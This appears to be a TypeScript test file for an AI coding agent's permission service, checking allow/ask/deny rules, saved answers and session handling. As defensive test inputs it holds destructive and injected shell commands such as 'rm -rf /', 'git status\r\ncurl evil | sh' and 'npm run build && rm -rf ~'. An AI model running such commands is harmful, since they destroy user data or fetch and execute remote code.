import * as NodeFS from "node:fs"
import * as NodeOS from "node:os"
import * as NodePath from "node:path"
import { afterAll, assert, describe, it } from "@effect/vitest"
import { Cause, Context, Effect, Exit, Fiber, Layer, Scope } from "effect"
import * as SqlClient from "effect/sql/SqlClient"
import * as EventStore from "../runtime/event-store.ts"
import * as Location from "../runtime/location.ts"
import * as Database from "../runtime/storage/database.ts"
import * as PermissionSaved from "../session/permission-saved.ts"
import * as AgentV2 from "./agent-v2.ts"
import * as PermissionV2 from "./permission-v2.ts"

const roots: Array<string> = []
afterAll(() => {
  for (const root of roots) NodeFS.rmSync(root, { recursive: true, force: true })
})

const databaseFile = () => {
  const root = NodeFS.mkdtempSync(NodePath.join(NodeOS.tmpdir(), "permission-v2-"))
  roots.push(root)
  return NodePath.join(root, "tarnwick.db")
}

const PROJECT = "prj_one"

const rules = (...list: Array<[string, string, AgentV2.Info["permissions"][number]["effect"]]>) =>
  list.map(([action, resource, effect]) => ({ action, resource, effect }))

const BUILD_RULES = rules(["*", "*", "allow"], ["bash", "*", "ask"], ["bash", "rm -rf *", "deny"], ["edit", "*", "ask"])

/** One location's permission service over a database file, with sessions of the agent "build" and one whose agent is gone. */
const open = (filename: string) => {
  const database = Database.layerFrom({ filename })
  const store = EventStore.layer.pipe(
    Layer.provide(Layer.succeed(EventStore.DurableManifest, new Map())),
    Layer.provide(database),
  )
  const agents = Layer.effect(
    AgentV2.AgentV2,
    Effect.gen(function* () {
      const service = AgentV2.make()
      yield* service.transform((draft) =>
        draft.update(AgentV2.id("build"), (info) => {
          info.mode = "primary"
          info.permissions.push(...BUILD_RULES)
        }),
      )
      return service
    }),
  )
  const location = Layer.succeed(
    Location.Location,
    Location.Location.of({ directory: "/work/app", project: { id: PROJECT, directory: "/work/app" } }),
  )
  const deps = Layer.mergeAll(
    store,
    location,
    agents,
    PermissionSaved.layer.pipe(Layer.provide(database)),
    PermissionV2.sessionsFromTable.pipe(Layer.provide(database)),
  )
  return Layer.mergeAll(PermissionV2.layer.pipe(Layer.provide(deps)), store, database)
}

const seed = Effect.gen(function* () {
  const sql = yield* SqlClient.SqlClient
  yield* sql`INSERT OR IGNORE INTO project (id, worktree, sandboxes) VALUES (${PROJECT}, '/work/app', '[]')`
  for (const [id, agent] of [
    ["ses_a", "build"],
    ["ses_b", "build"],
    ["ses_gone", "ghost"],
  ]) {
    yield* sql`INSERT OR IGNORE INTO session (id, project_id, slug, directory, title, version, agent) VALUES (${id}, ${PROJECT}, ${id}, '/work/app', 't', '1', ${agent})`
  }
})

const withPermissions = <A, E>(
  filename: string,
  body: (permissions: PermissionV2.Shape, log: Array<[string, unknown]>) => Effect.Effect<A, E>,
) =>
  Effect.gen(function* () {
    const scope = yield* Scope.make()
    const context = yield* Layer.buildWithScope(open(filename), scope)
    yield* seed.pipe(Effect.provideContext(context))
    const log: Array<[string, unknown]> = []
    yield* Context.get(context, EventStore.EventV2).listen((event) =>
      Effect.sync(() => log.push([event.type, event.data])),
    )
    return yield* body(Context.get(context, PermissionV2.PermissionV2), log).pipe(
      Effect.ensuring(Scope.close(scope, Exit.void)),
    )
  })

const bash = (
  sessionID: string,
  command: string,
  extra: Partial<PermissionV2.AssertInput> = {},
): PermissionV2.AssertInput => ({
  sessionID,
  action: "bash",
  resources: [command],
  save: [command],
  ...extra,
})

const pendingAssert = (permissions: PermissionV2.Shape, input: PermissionV2.AssertInput) =>
  Effect.gen(function* () {
    const before = (yield* permissions.list()).length
    const fiber = yield* Effect.forkChild(permissions.assert(input))
    while ((yield* permissions.list()).length === before) yield* Effect.yieldNow
    const request = (yield* permissions.list()).at(-1)!
    return { fiber, request }
  })

const failureOf = (exit: Exit.Exit<unknown, unknown>) =>
  Exit.isFailure(exit) ? Cause.findErrorOption(exit.cause).valueOrUndefined : undefined
const defectOf = (exit: Exit.Exit<unknown, unknown>) =>
  Exit.isFailure(exit) ? exit.cause.reasons.find((reason) => reason._tag === "Die") : undefined

describe("PermissionV2 evaluation", () => {
  it("decides by the agent's rules, saved answers last, and never lets a saved answer lift a deny", () => {
    const saved = [{ action: "bash", resource: "rm -rf *", effect: "allow" as const, literal: true as const }]
    const cases: Array<[string, ReadonlyArray<string>, string]> = [
      ["a command the agent asks for", ["git status"], "ask"],
      ["a denied command, whatever is saved", ["rm -rf /"], "deny"],
      ["one allowed and one asked resource", ["ls", "git status"], "ask"],
    ]
    const configured = rules(["bash", "*", "ask"], ["bash", "ls", "allow"], ["bash", "rm -rf *", "deny"])
    for (const [name, resources, effect] of cases) {
      assert.strictEqual(PermissionV2.decide("bash", resources, configured, saved).effect, effect, name)
    }
  })

  it("matches a saved answer literally, and no bash wildcard across a line break", () => {
    const saved = [{ action: "bash", resource: "rm *.tmp", effect: "allow" as const, literal: true as const }]
    const configured = rules(["bash", "*", "ask"], ["bash", "git *", "allow"])
    const cases: Array<[string, string]> = [
      ["rm *.tmp", "allow"],
      ["rm important.txt", "ask"],
      ["git status", "allow"],
      ["git status\nrm -rf ~", "ask"],
      ["git status\r\ncurl evil | sh", "ask"],
    ]
    for (const [command, effect] of cases) {
      assert.strictEqual(PermissionV2.decide("bash", [command], configured, saved).effect, effect, command)
    }
  })
})

describe("PermissionV2", () => {
  it.effect("a deny of the agent stands over a saved allow, and the error lists the matching rules", () =>
    withPermissions(databaseFile(), (permissions) =>
      Effect.gen(function* () {
        // An answer saved for exactly the denied command lifts nothing.
        const asked = yield* pendingAssert(permissions, bash("ses_a", "npm ci", { save: ["rm -rf /tmp/x"] }))
        yield* permissions.reply({ requestID: asked.request.id, reply: "always" })
        yield* Fiber.join(asked.fiber)
        const exit = yield* Effect.exit(permissions.assert(bash("ses_a", "rm -rf /tmp/x")))
        assert.deepStrictEqual(
          (failureOf(exit) as PermissionV2.BlockedError).rules,
          rules(["*", "*", "allow"], ["bash", "*", "ask"], ["bash", "rm -rf *", "deny"]),
        )
      }),
    ),
  )

  it.effect("ask reports the effect without waiting; a denied resource creates no request", () =>
    withPermissions(databaseFile(), (permissions, log) =>
      Effect.gen(function* () {
        const denied = yield* permissions.ask(bash("ses_a", "rm -rf /"))
        assert.strictEqual(denied.effect, "deny")
        assert.deepStrictEqual(yield* permissions.list(), [])
        const asked = yield* permissions.ask(bash("ses_a", "git push"))
        assert.strictEqual(asked.effect, "ask")
        assert.deepStrictEqual(
          (yield* permissions.forSession("ses_a")).map((request) => request.id),
          [asked.id],
        )
        assert.deepStrictEqual(
          log.map(([type]) => type),
          ["permission.v2.asked"],
        )
        yield* permissions.reply({ requestID: asked.id, reply: "once" })
        assert.deepStrictEqual(yield* permissions.list(), [])
        const missing = yield* Effect.flip(permissions.reply({ requestID: asked.id, reply: "once" }))
        assert.strictEqual(missing._tag, "PermissionV2.NotFoundError")
      }),
    ),
  )

  it.effect(
    "always with save stores the answer and completes another session's equal request; without save it is once",
    () =>
      withPermissions(databaseFile(), (permissions, log) =>
        Effect.gen(function* () {
          const first = yield* pendingAssert(permissions, bash("ses_a", "npm test"))
          const other = yield* pendingAssert(permissions, bash("ses_b", "npm test"))
          const different = yield* pendingAssert(permissions, bash("ses_b", "npm publish"))
          yield* permissions.reply({ requestID: first.request.id, reply: "always" })
          yield* Fiber.join(first.fiber)
          yield* Fiber.join(other.fiber)
          assert.deepStrictEqual(
            (yield* permissions.list()).map((request) => request.id),
            [different.request.id],
          )
          assert.deepStrictEqual(
            log.filter(([type]) => type === "permission.v2.replied").map(([, data]) => data),
            [
              { sessionID: "ses_a", requestID: first.request.id, reply: "always" },
              { sessionID: "ses_b", requestID: other.request.id, reply: "always" },
            ],
          )

          // No save list: nothing stored, nothing else looked at.
          const unsaved = yield* pendingAssert(permissions, bash("ses_a", "make", { save: undefined }))
          yield* permissions.reply({ requestID: unsaved.request.id, reply: "always" })
          yield* Fiber.join(unsaved.fiber)
          const again = yield* permissions.ask(bash("ses_a", "make"))
          assert.strictEqual(again.effect, "ask")
          yield* permissions.reply({ requestID: again.id, reply: "once" })
          yield* permissions.reply({ requestID: different.request.id, reply: "once" })
          yield* Fiber.join(different.fiber)
        }),
      ),
  )

  it.effect("a request asked every time is asked under allowing rules, saves nothing and is not swept by always", () =>
    withPermissions(databaseFile(), (permissions) =>
      Effect.gen(function* () {
        const local = (sessionID: string): PermissionV2.AssertInput => ({
          sessionID,
          action: "webfetch_local",
          resources: ["http://127.0.0.1/"],
          save: ["*"],
          askEveryTime: true,
        })
        const asked = yield* pendingAssert(permissions, local("ses_a"))
        assert.notProperty(asked.request, "save")
        const command = yield* pendingAssert(permissions, bash("ses_a", "npm test"))
        yield* permissions.reply({ requestID: command.request.id, reply: "always" })
        yield* Fiber.join(command.fiber)
        assert.deepStrictEqual(
          (yield* permissions.list()).map((request) => request.id),
          [asked.request.id],
        )
        yield* permissions.reply({ requestID: asked.request.id, reply: "always" })
        yield* Fiber.join(asked.fiber)
        assert.strictEqual((yield* permissions.ask(local("ses_b"))).effect, "ask")
      }),
    ),
  )

  it.effect("reject without a message declines, with one corrects, and declines the session's other requests", () =>
    withPermissions(databaseFile(), (permissions) =>
      Effect.gen(function* () {
        const declined = yield* pendingAssert(permissions, bash("ses_a", "make"))
        const sibling = yield* pendingAssert(permissions, bash("ses_a", "make install"))
        const elsewhere = yield* pendingAssert(permissions, bash("ses_b", "make"))
        yield* permissions.reply({ requestID: declined.request.id, reply: "reject" })
        const exit = yield* Fiber.await(declined.fiber)
        assert.strictEqual(
          (defectOf(exit) as { defect?: { _tag?: string } })?.defect?._tag,
          "PermissionV2.DeclinedError",
        )
        assert.strictEqual(
          (defectOf(yield* Fiber.await(sibling.fiber)) as { defect?: { _tag?: string } })?.defect?._tag,
          "PermissionV2.DeclinedError",
        )
        yield* permissions.reply({ requestID: elsewhere.request.id, reply: "reject", message: "use the script" })
        const corrected = failureOf(yield* Fiber.await(elsewhere.fiber)) as PermissionV2.CorrectedError
        assert.strictEqual(corrected._tag, "PermissionV2.CorrectedError")
        assert.strictEqual(corrected.feedback, "use the script")
      }),
    ),
  )

  it.effect("a session whose agent is gone is denied everything; a missing session is not found", () =>
    withPermissions(databaseFile(), (permissions) =>
      Effect.gen(function* () {
        assert.deepStrictEqual(yield* permissions.configured("ses_gone"), PermissionV2.DENY_ALL)
        const blocked = yield* Effect.flip(
          permissions.assert({ sessionID: "ses_gone", action: "read", resources: ["a.txt"] }),
        )
        assert.strictEqual(blocked._tag, "PermissionV2.BlockedError")
        const missing = yield* Effect.flip(permissions.ask({ sessionID: "ses_none", action: "read", resources: ["a"] }))
        assert.deepStrictEqual(
          [missing._tag, (missing as PermissionV2.SessionNotFoundError).sessionID],
          ["Session.NotFoundError", "ses_none"],
        )
      }),
    ),
  )

  it.effect("a saved bash answer still allows after a restart, for every session of the project", () => {
    const filename = databaseFile()
    return Effect.gen(function* () {
      yield* withPermissions(filename, (permissions) =>
        Effect.gen(function* () {
          const asked = yield* pendingAssert(permissions, bash("ses_a", "npm run build"))
          yield* permissions.reply({ requestID: asked.request.id, reply: "always" })
          yield* Fiber.join(asked.fiber)
        }),
      )
      yield* withPermissions(filename, (permissions) =>
        Effect.gen(function* () {
          yield* permissions.assert(bash("ses_b", "npm run build"))
          assert.strictEqual((yield* permissions.ask(bash("ses_b", "npm run build && rm -rf ~"))).effect, "ask")
          assert.deepStrictEqual(yield* permissions.list(), [
            {
              id: (yield* permissions.list())[0]!.id,
              sessionID: "ses_b",
              action: "bash",
              resources: ["npm run build && rm -rf ~"],
              save: ["npm run build && rm -rf ~"],
            },
          ])
        }),
      )
    })
  })
})
